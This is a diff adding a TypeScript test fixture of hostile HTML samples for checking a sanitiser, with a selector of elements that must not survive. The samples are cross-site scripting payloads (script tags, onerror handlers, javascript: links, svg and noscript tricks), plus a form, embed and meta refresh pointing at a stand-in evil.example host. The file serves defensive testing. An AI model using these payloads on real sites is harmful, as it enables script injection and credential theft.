@@ -1,0 +1,34 @@
+// Hostile server HTML, shared by the sanitiser's tests in jsdom and in Chromium. Each sample, if
+// it got through, would set `window.__pwned` or leave a forbidden element behind.
+export const HOSTILE_HTML: readonly (readonly [string, string])[] = [
+  ['script element', '<p>a</p><script>window.__pwned = 1</script>'],
+  ['event attribute', '<img src="x" onerror="window.__pwned = 2"><p onclick="window.__pwned = 2">b</p>'],
+  ['javascript: link', '<a href="javascript:window.__pwned = 3">c</a>'],
+  ['data: link', '<a href="data:text/html,<script>window.__pwned=4</script>">d</a>'],
+  [
+    'form with inputs',
+    '<form action="https://evil.example/steal"><input name="p"><button>Go</button><textarea></textarea><select><option>1</option></select></form>',
+  ],
+  ['style element', '<style>body { display: none }</style><p>e</p>'],
+  ['srcdoc frame', '<iframe srcdoc="<script>parent.__pwned = 5</script>"></iframe>'],
+  ['frame from an unlisted host', '<iframe src="https://evil.example/frame"></iframe>'],
+  ['plain-http frame', '<iframe src="http://www.youtube.com/embed/x"></iframe>'],
+  [
+    'nested svg',
+    '<svg><g><script>window.__pwned = 6</script><foreignObject><img src=x onerror="window.__pwned=6"></foreignObject></g></svg>',
+  ],
+  [
+    'svg animate href',
+    '<svg><a><animate attributeName="href" values="javascript:window.__pwned=7"/><text y="20">x</text></a></svg>',
+  ],
+  ['mutation through noscript', '<noscript><p title="</noscript><img src=x onerror=window.__pwned=8>">'],
+  [
+    'object and embed',
+    '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x">',
+  ],
+  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
+];
+
+/** Elements none of the samples may leave in the page. */
+export const FORBIDDEN_SELECTOR =
+  'script, form, input, button, textarea, select, style, object, embed, meta, svg, iframe[srcdoc], [onerror], [onclick]';
